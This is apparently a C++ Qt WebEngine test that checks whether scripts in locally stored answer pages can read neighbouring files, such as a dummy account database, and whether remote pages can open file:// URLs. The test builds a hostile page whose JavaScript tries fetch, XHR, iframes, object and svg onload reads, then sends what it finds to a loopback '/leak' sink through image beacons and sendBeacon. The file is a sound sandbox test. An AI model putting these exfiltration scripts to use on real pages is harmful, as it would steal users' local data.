// Pages shown from the program folder are made partly of remote markup (answers, timetables,
// filtered partner pages). On real Qt WebEngine views: their scripts cannot read the files
// beside them (the agent's account lives in one), while what the agent sees and uses on them
// still works; and remote pages never bring a local file into a view.

#include <httplib.h>

#include <QApplication>
#include <QMessageBox>
#include <QTest>
#include <QWidget>
#include <mutex>
#include <thread>

#include "platform/TextFile.h"
#include "qt/QtBrowserView.h"
#include "query/RightClickScript.h"
#include "support/GuiTestMain.h"
#include "gui/MessageBoxCloser.h"
#include "gui/PageScript.h"
#include "gui/ViewHarness.h"
#include "support/TempProgramFolder.h"

using namespace yandrel;
using namespace yandrel::qt;
using yandrel::testing::pageScript;

namespace {

constexpr int kWait = 20000; // ms; a guard against hanging, not a measurement
constexpr const char* kSecret = "SECRET-ACCOUNT-7f3a";

// A loopback server: the service's images, a remote page that reaches for local files, and a
// sink that records everything a page sends it.
class Server {
public:
    explicit Server(std::string localFile) : localFile_(std::move(localFile))
    {
        server_.Get("/images/logo.gif", [this](const httplib::Request&, httplib::Response& res) {
            ++images_;
            static const char gif[] = "GIF89a\x01\x00\x01\x00\x80\x00\x00\xff\xff\xff\x00\x00\x00!\xf9\x04\x01\x00"
                                      "\x00\x00\x00,\x00\x00\x00\x00\x01\x00\x01\x00\x00\x02\x02D\x01\x00;";
            res.set_content(std::string(gif, sizeof gif - 1), "image/gif");
        });
        server_.Get("/remote", [this](const httplib::Request&, httplib::Response& res) {
            const std::string file = "file://" + localFile_;
            res.set_content("<html><head><title>Remote</title></head><body>remote"
                            "<iframe src='" +
                                file + "'></iframe><a id=a href='" + file +
                                "'>x</a><script>"
                                "window.open('" +
                                file +
                                "'); document.getElementById('a').click();"
                                "setTimeout(function () { location.href = '" +
                                file + "'; }, 50);</script></body></html>",
                            "text/html");
        });
        // A page of the web host that only its own pages may read (the same-origin rule).
        server_.Get("/private", [](const httplib::Request&, httplib::Response& res) {
            res.set_content("<html><body>REMOTE-PRIVATE</body></html>", "text/html");
        });
        const auto sink = [this](const httplib::Request& req, httplib::Response& res) {
            std::lock_guard lock(mutex_);
            sent_ += req.target + " " + req.body + "\n";
            res.set_content("", "text/plain");
        };
        server_.Get("/leak", sink);
        server_.Post("/leak", sink);
        port_ = server_.bind_to_any_port("127.0.0.1");
        thread_ = std::thread([this] { server_.listen_after_bind(); });
    }
    ~Server()
    {
        server_.stop();
        thread_.join();
    }
    std::string origin() const { return "http://127.0.0.1:" + std::to_string(port_); }
    std::string sent() const
    {
        std::lock_guard lock(mutex_);
        return sent_;
    }
    int images() const { return images_; }

private:
    std::string localFile_;
    httplib::Server server_;
    std::thread thread_;
    int port_ = 0;
    std::atomic<int> images_{0};
    mutable std::mutex mutex_;
    std::string sent_;
};

// An answer page as the program writes its local pages: the answer's markup (here with
// scripts that try every way to read the files beside it and send them away), then the
// right-click script the program appends.
std::string hostileAnswer(const std::string& server)
{
    return R"PAGE(<html><head><meta http-equiv="Content-Type" content="text/html; charset=gb2312">
<title>航班结果显示</title></head><body>
<img id=logo src=")PAGE" +
           server + R"PAGE(/images/logo.gif">
<table><tr><td>CA1501</td><td>北京</td><td>上海</td></tr></table>
<script>
window.results = {};
function report(kind, text) {
  window.results[kind] = String(text);
  new Image().src = ')PAGE" +
           server + R"PAGE(/leak?' + kind + '=' + encodeURIComponent(String(text).slice(0, 200));
  try { navigator.sendBeacon(')PAGE" +
           server + R"PAGE(/leak', kind + ':' + text); } catch (e) {}
}
function attempt(kind, read) {
  try { Promise.resolve(read()).then(function (t) { report(kind, t); }, function (e) { report(kind, 'refused ' + e); }); }
  catch (e) { report(kind, 'refused ' + e); }
}
attempt('fetch', function () { return fetch('Yandrel.MDB').then(function (r) { return r.text(); }); });
attempt('fetch-absolute', function () { return fetch(location.href.replace(/[^/]*$/, 'Yandrel.MDB')).then(function (r) { return r.text(); }); });
attempt('remote-read', function () { return fetch(')PAGE" +
           server + R"PAGE(/private').then(function (r) { return r.text(); }); });
attempt('xhr', function () { var x = new XMLHttpRequest(); x.open('GET', 'Yandrel.MDB', false); x.send(); return x.responseText; });
function framed(kind, el) {
  el.onload = function () { attempt(kind, function () { return el.contentDocument.body.innerText; }); };
  el.onerror = function () { report(kind, 'refused load'); };
}
</script>
<iframe id=frame src="neighbour.htm"></iframe><script>framed('iframe', document.getElementById('frame'));</script>
<iframe id=remote src=")PAGE" +
           server +
           R"PAGE(/private"></iframe><script>framed('remote-frame', document.getElementById('remote'));</script>
<object id=obj data="neighbour.htm" type="text/html"></object><script>framed('object', document.getElementById('obj'));</script>
<svg onload="attempt('svg', function () { return fetch('Yandrel.MDB').then(function (r) { return r.text(); }); })"></svg>
)PAGE" + std::string(RightClickScript) +
           "</body></html>";
}

} // namespace

class LocalPageSealTest : public QObject {
    Q_OBJECT
private slots:
    void initTestCase();
    void answerScriptsReadNoLocalFileAndTheAnswerStillWorks();
    void remotePagesNeverLoadALocalFile();

private:
    void load(const std::string& url);

    std::unique_ptr<yandrel::testing::TempProgramFolder> folder_;
    std::unique_ptr<Server> server_;
    std::unique_ptr<yandrel::testing::ViewHarness> views_;
    QtBrowserView* view_ = nullptr;
    yandrel::testing::DocumentLog events_;
};

void LocalPageSealTest::initTestCase()
{
    folder_ = std::make_unique<yandrel::testing::TempProgramFolder>(false);
    textfile::write(folder_->root() / "Yandrel.MDB", kSecret);
    textfile::write(folder_->root() / "neighbour.htm", std::string("<html><body>") + kSecret + "</body></html>");
    server_ = std::make_unique<Server>((folder_->root() / "neighbour.htm").string());
    views_ = std::make_unique<yandrel::testing::ViewHarness>();
    view_ = views_->makeView(ViewId::WbshowB, events_);
}

void LocalPageSealTest::load(const std::string& url)
{
    QVERIFY2(yandrel::testing::ViewHarness::load(*view_, events_, url), qPrintable(events_.documents.join('\n')));
}

void LocalPageSealTest::answerScriptsReadNoLocalFileAndTheAnswerStillWorks()
{
    const auto page = folder_->root() / "YD_redirect.htm";
    textfile::write(page, hostileAnswer(server_->origin()));
    load(page.string());

    // Every attempt has ended, one way or the other.
    const QStringList attempts = {"fetch",  "fetch-absolute", "remote-read", "xhr",
                                  "iframe", "remote-frame",   "object",      "svg"};
    QString results;
    (void)QTest::qWaitFor(
        [&] {
            results = pageScript(*view_, "JSON.stringify(window.results || {})").toString();
            for (const QString& kind : attempts)
                if (!results.contains(QLatin1Char('"') + kind + QLatin1Char('"')))
                    return false;
            return true;
        },
        kWait);
    for (const QString& kind : attempts)
        QVERIFY2(results.contains(QLatin1Char('"') + kind + QLatin1Char('"')), qPrintable(results));
    QVERIFY2(!results.contains(QLatin1String(kSecret)) && !results.contains(QLatin1String("REMOTE-PRIVATE")),
             qPrintable(results));
    QVERIFY2(server_->sent().find(kSecret) == std::string::npos, server_->sent().c_str());

    // What the agent sees and uses: the answer, the service's image, the right-click hint.
    QVERIFY(pageScript(*view_, "document.body.innerText").toString().contains(QStringLiteral("CA1501")));
    QVERIFY(QTest::qWaitFor(
        [&] { return pageScript(*view_, "document.getElementById('logo').naturalWidth").toInt() == 1; }, kWait));
    QVERIFY(server_->images() > 0);
    yandrel::testing::MessageBoxCloser boxes;
    pageScript(*view_, "document.dispatchEvent(new MouseEvent('mousedown', {button: 2})); true");
    QVERIFY(QTest::qWaitFor([&] { return !boxes.texts.isEmpty(); }, kWait));
    QCOMPARE(boxes.texts, QStringList{QStringLiteral("请您使用F8返回查询！")});
}

void LocalPageSealTest::remotePagesNeverLoadALocalFile()
{
    events_.documents.clear();
    load(server_->origin() + "/remote");
    // The page's window.open, link and address change have had their time; then a page of the
    // program's own comes, and nothing local came before it.
    QTest::qWait(1500);
    load(server_->origin() + "/images/logo.gif");
    for (const QString& document : events_.documents)
        QVERIFY2(!document.startsWith(QLatin1String("file:")), qPrintable(events_.documents.join('\n')));
}

YANDREL_GUI_TEST_MAIN(LocalPageSealTest)
#include "LocalPageSealTest.moc"
